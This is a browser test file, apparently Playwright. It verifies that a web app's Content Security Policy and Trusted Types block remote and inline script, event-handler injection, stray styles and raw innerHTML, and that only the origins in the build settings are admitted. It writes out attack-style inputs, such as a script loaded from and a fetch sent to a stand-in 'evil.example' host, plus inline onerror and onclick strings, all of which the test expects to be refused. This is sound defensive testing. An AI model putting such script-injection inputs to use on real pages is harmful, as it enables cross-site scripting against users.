// The page's security policy as the browser applies it: a script from another origin and inline
// handlers are refused, and the only origins admitted are those the build settings name.
import { createHash } from 'node:crypto'
import { fileURLToPath } from 'node:url'
import { loadEnv } from 'vite'
import { test, expect } from './fixtures'
import { AppPage } from './pages/app'
import { contentSecurityPolicy, PAYPAL_ORIGINS, PIXEL_EVENTS_ORIGIN, PIXEL_SCRIPT_ORIGIN } from '../src/core/csp'
import { readSettings } from '../src/core/settings'

const root = fileURLToPath(new URL('..', import.meta.url))

test('the page refuses script from another origin and inline, and styles it did not ship, and admits only the origins of its build', async ({ page }) => {
  await page.addInitScript(() => {
    const seen: string[] = []
    Object.assign(window, { __violations: seen, __ran: [] as string[] })
    document.addEventListener('securitypolicyviolation', (event) => void seen.push(event.effectiveDirective))
  })
  // Were anything let through, it would be answered with script that reports itself.
  await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'application/javascript', body: 'window.__ran.push("remote")' }))
  const app = new AppPage(page)
  await app.open()

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // The demo build: the committed settings with the phone stand-in switched on.
  const settings = readSettings({ ...loadEnv('production', root, 'VITE_'), VITE_NATIVE_DOUBLE: 'true' })
  // The splash's style is admitted by the hash of the text the page holds.
  const splash = await page.evaluate(() => [...document.querySelectorAll('style')].map((style) => style.textContent ?? ''))
  const styleHashes = splash.slice(0, 1).map((text) => `sha256-${createHash('sha256').update(text).digest('base64')}`)
  expect(policy).toBe(contentSecurityPolicy({ ...settings, styleHashes, paypalStandIn: true }))
  const named = [
    ...[settings.apiBase, ...settings.mediaOrigins].filter((address) => /^https?:/.test(address)).map((address) => new URL(address).origin),
    ...(settings.pixelId ? [PIXEL_EVENTS_ORIGIN, ...(settings.pixelScriptUrl ? [PIXEL_SCRIPT_ORIGIN] : [])] : []),
    ...(settings.paypal ? PAYPAL_ORIGINS : []),
  ]
  expect([...new Set(policy!.match(/https?:\/\/[^\s;]+/g) ?? [])].sort()).toEqual([...new Set(named)].sort())

  // The app itself draws with nothing the policy refuses.
  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([])
  const tried = await page.evaluate(async () => {
    const w = window as unknown as { __ran: string[]; __violations: string[] }
    const style = document.createElement('style')
    style.textContent = 'body { visibility: hidden }'
    document.head.append(style)
    // Trusted Types refuse a script's address or text given as a plain string before the page's
    // policy is asked; what gets past them is the policy's to refuse.
    const thrown: string[] = []
    const attempt = (name: string, write: () => void) => {
      try {
        write()
      } catch (error) {
        thrown.push(`${name}: ${error instanceof TypeError ? 'TypeError' : String(error)}`)
      }
    }
    const remote = document.createElement('script')
    const loaded = new Promise<string>((resolve) => {
      remote.onload = () => resolve('loaded')
      remote.onerror = () => resolve('refused')
    })
    attempt('script address', () => (remote.src = 'https://evil.example/x.js'))
    if (thrown.length === 0) document.body.append(remote)
    const inline = document.createElement('script')
    attempt('script text', () => (inline.textContent = 'window.__ran.push("inline")'))
    document.body.append(inline)
    const handler = document.createElement('img')
    attempt('handler', () => handler.setAttribute('onerror', 'window.__ran.push("handler")'))
    handler.src = 'data:,x'
    document.body.append(handler)
    const button = document.createElement('button')
    attempt('click handler', () => button.setAttribute('onclick', 'window.__ran.push("click")'))
    document.body.append(button)
    button.click()
    const fetched = await fetch('https://evil.example/data').then(() => 'answered', () => 'refused')
    const remoteResult = thrown.length > 0 ? 'refused' : await loaded
    await new Promise((resolve) => setTimeout(resolve, 100))
    return { remote: remoteResult, fetched, thrown, ran: [...w.__ran], restyled: getComputedStyle(document.body).visibility === 'hidden', violations: [...new Set(w.__violations)].sort() }
  })
  expect(tried).toEqual({
    remote: 'refused',
    fetched: 'refused',
    thrown: ['script address: TypeError', 'script text: TypeError', 'handler: TypeError', 'click handler: TypeError'],
    ran: [],
    restyled: false,
    violations: ['connect-src', 'require-trusted-types-for', 'style-src-elem'],
  })
})

test('markup goes into the page only through the sanitiser: a raw innerHTML assignment throws', async ({ page }) => {
  const app = new AppPage(page)
  await app.open()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("require-trusted-types-for 'script'")
  const tried = await page.evaluate(() => {
    const outcome = (write: () => void) => {
      try {
        write()
        return 'written'
      } catch (error) {
        return error instanceof TypeError ? 'refused' : String(error)
      }
    }
    const box = document.createElement('div')
    const script = document.createElement('script')
    return {
      innerHTML: outcome(() => (box.innerHTML = '<b>т</b>')),
      insertAdjacentHTML: outcome(() => box.insertAdjacentHTML('beforeend', '<b>т</b>')),
      scriptSrc: outcome(() => (script.src = 'https://evil.example/x.js')),
      otherPolicy: outcome(() => (window as unknown as { trustedTypes: { createPolicy(name: string, rules: object): unknown } }).trustedTypes.createPolicy('other', {})),
    }
  })
  expect(tried).toEqual({ innerHTML: 'refused', insertAdjacentHTML: 'refused', scriptSrc: 'refused', otherPolicy: 'refused' })
  // The sanitiser's markup still comes in: the home screen's texts and the content pages.
  await app.open('/page/72')
  await expect(page.getByTestId('content-page-body').locator('p, div, h2, h3, ul').first()).toBeAttached()
})
